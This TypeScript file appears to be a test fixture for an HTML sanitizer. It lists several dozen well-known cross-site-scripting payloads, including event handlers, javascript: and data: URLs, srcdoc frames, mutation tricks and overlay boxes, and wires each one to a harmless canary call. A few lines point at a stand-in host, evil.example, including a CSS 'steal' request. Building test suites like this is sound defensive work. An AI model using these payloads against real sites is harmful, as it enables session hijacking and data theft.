/**
 * Well-known cross-site-scripting payloads, as hostile or hacked sites serve them. `FIRE` stands
 * for a call of the page's canary (`__xss(n)` with the payload's number); a payload that runs
 * anything calls it. Payloads that need a tap (script addresses) are checked by what is left
 * in the page as well as by the canary.
 */
export const XSS_PAYLOADS: readonly string[] = [
  // Boxes that leave their place to lie over the app's own controls (first, so that they are on screen).
  '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.5)">cover</div>',
  '<div style="position:fixed !important;top:0;left:0;width:100vw;height:100vh;z-index:99999">cover</div>',
  '<a style="position:fixed;top:0;left:0;width:100%;height:100%;display:block;z-index:99999">cover</a>',
  // Event handlers on many tags.
  '<img src=x onerror=FIRE>',
  '<img src="x" onerror="FIRE">',
  '<IMG SRC=x OnErRoR=FIRE>',
  '<img src=x:x onerror=FIRE//',
  '<svg onload=FIRE>',
  '<svg><animate onbegin=FIRE attributeName=x dur=1s>',
  '<svg><set attributeName=x onbegin=FIRE to=1>',
  '<body onload=FIRE>',
  '<iframe onload=FIRE></iframe>',
  '<input autofocus onfocus=FIRE>',
  '<select autofocus onfocus=FIRE></select>',
  '<textarea autofocus onfocus=FIRE></textarea>',
  '<details open ontoggle=FIRE>',
  '<video><source onerror=FIRE></video>',
  '<audio src=x onerror=FIRE></audio>',
  '<video poster=x onerror=FIRE src=x></video>',
  '<marquee onstart=FIRE>m</marquee>',
  '<div onmouseover=FIRE style="width:100%;height:40px">hover</div>',
  '<object data=x onerror=FIRE></object>',
  '<style onload=FIRE></style>',
  '<link rel=stylesheet href=x onload=FIRE>',
  '<div style="animation-name:spin" onanimationstart=FIRE></div>',
  '<img src=x onerror="FIRE_AS_REFERENCES">',
  '<img src=x onerror\u000c=FIRE>',
  '<img/src=x/onerror=FIRE>',
  '"><img src=x onerror=FIRE>',
  "'><svg/onload=FIRE>",
  '<script>FIRE</script>',
  '<ScRiPt>FIRE</sCrIpT>',
  '<script src="data:text/javascript,FIRE"></script>',
  // Script addresses with encodings and whitespace tricks.
  '<a href="javascript:FIRE">link</a>',
  '<a href="JaVaScRiPt:FIRE">link</a>',
  '<a href=" &#14; javascript:FIRE">link</a>',
  '<a href="jav&#x09;ascript:FIRE">link</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;FIRE">link</a>',
  '<a href="java\nscript:FIRE">link</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>',
  '<a href="vbscript:msgbox(1)">link</a>',
  '<form action="javascript:FIRE"><button>go</button></form>',
  '<form><button formaction="javascript:FIRE">go</button></form>',
  '<form><input type=submit formaction=javascript:FIRE value=go></form>',
  '<svg><a xlink:href="javascript:FIRE"><text x=20 y=20>svg link</text></a></svg>',
  '<math><a xlink:href="javascript:FIRE">math link</a></math>',
  '<img src="javascript:FIRE">',
  '<embed src="javascript:FIRE">',
  // Frames with script addresses, srcdoc, data frames.
  '<iframe src="javascript:FIRE"></iframe>',
  '<iframe src=" javascript:FIRE"></iframe>',
  '<iframe srcdoc="<script>parent.FIRE</script>"></iframe>',
  '<iframe srcdoc="&lt;img src=x onerror=parent.FIRE&gt;"></iframe>',
  '<iframe src="data:text/html,<script>parent.FIRE</script>"></iframe>',
  '<object data="data:text/html,<script>parent.FIRE</script>"></object>',
  // Base, meta refresh, CSS.
  '<base href="javascript:FIRE//">',
  '<base href="https://evil.example/">',
  '<meta http-equiv="refresh" content="0;url=javascript:FIRE">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<div style="background:url(javascript:FIRE)">css</div>',
  '<div style="width:expression(FIRE)">css</div>',
  '<div style="background-image:url(&quot;j\\61vascript:FIRE&quot;)">css</div>',
  '<style>@import "javascript:FIRE";</style>',
  '<style>*{background:url("https://evil.example/steal")}</style>',
  // Namespace confusion and mutation tricks.
  '<svg><style><img src=x onerror=FIRE></style></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=FIRE>',
  '<math><mtext><table><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=FIRE src=1>"></path></textarea></mtext></svg></mglyph></table></mtext></math>',
  '<svg></p><style><a id="</style><img src=1 onerror=FIRE>">',
  '<noscript><p title="</noscript><img src=x onerror=FIRE>"></noscript>',
  '<template><img src=x onerror=FIRE></template>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=FIRE>',
  '<svg><foreignObject><iframe srcdoc="<script>parent.FIRE</script>"></iframe></foreignObject></svg>',
  '<xmp><img src=x onerror=FIRE></xmp>',
  '<listing>&lt;img src=x onerror=FIRE&gt;</listing>',
  '<!--><img src=x onerror=FIRE>-->',
  '<![CDATA[><img src=x onerror=FIRE>]]>',
];

/** The payload with its canary number in place of `FIRE`. */
export function armed(index: number): string {
  const call = `__xss(${index})`;
  const references = [...call].map((ch) => `&#${ch.charCodeAt(0)};`).join('');
  return XSS_PAYLOADS[index].replaceAll('FIRE_AS_REFERENCES', references).replaceAll('FIRE', call);
}
